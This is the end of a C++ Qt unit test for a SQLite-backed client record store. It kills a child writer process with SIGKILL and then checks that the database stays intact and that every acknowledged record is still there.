        // The writer must still be at work, or the kill would not interrupt anything. This also
        // catches a writer that gave up on an error before reaching 300.
        QCOMPARE(writer.state(), QProcess::Running);
        ::kill(static_cast<pid_t>(writer.processId()), SIGKILL);
        QVERIFY(writer.waitForFinished(10000));
        // SIGKILL cannot be caught, so the writer had no chance to finish or tidy up; a crash exit
        // confirms that the signal ended it.
        QCOMPARE(writer.exitStatus(), QProcess::CrashExit);
        // Lines that arrived after the last one read were acknowledged too.
        pending += writer.readAllStandardOutput();
        for (const QByteArray& line : pending.split('\n')) {
            if (!line.isEmpty())
                acknowledged = line.toLongLong();
        }
        QVERIFY(acknowledged >= 300);

        // This is the first opening after the kill, so any transaction left unfinished is undone
        // by SQLite here. A sound database answers with the single row "ok".
        QCOMPARE(rawQuery(path(), QStringLiteral("PRAGMA integrity_check")),
                 QStringList{QStringLiteral("ok")});
        auto opened = ClientStore::open(path());
        QVERIFY2(opened.ok(), qPrintable(opened.error()));
        ClientStore& store = *opened.value();
        const QList<qint64> keys = store.keys().value();
        // There may be one record more than acknowledged: if the kill came after storing record
        // 313 but before its number was printed, 312 is the last number known.
        QVERIFY(keys.size() >= acknowledged);
        // The keys come in the order of insertion, so number n is at position n - 1. Both texts
        // are checked, one from each write. A record beyond the last acknowledged one is left out,
        // as its memo1 may not have been written yet.
        for (qint64 n = 1; n <= acknowledged; ++n) {
            const ClientRecord record = store.read(keys.at(n - 1)).value();
            QCOMPARE(record[ClientRecord::address1], QStringLiteral("Client %1").arg(n));
            QCOMPARE(record[ClientRecord::memo1], QStringLiteral("saved %1").arg(n));
        }
    }
};

QTEST_GUILESS_MAIN(TestClientStore)
#include "test_clientstore.moc"
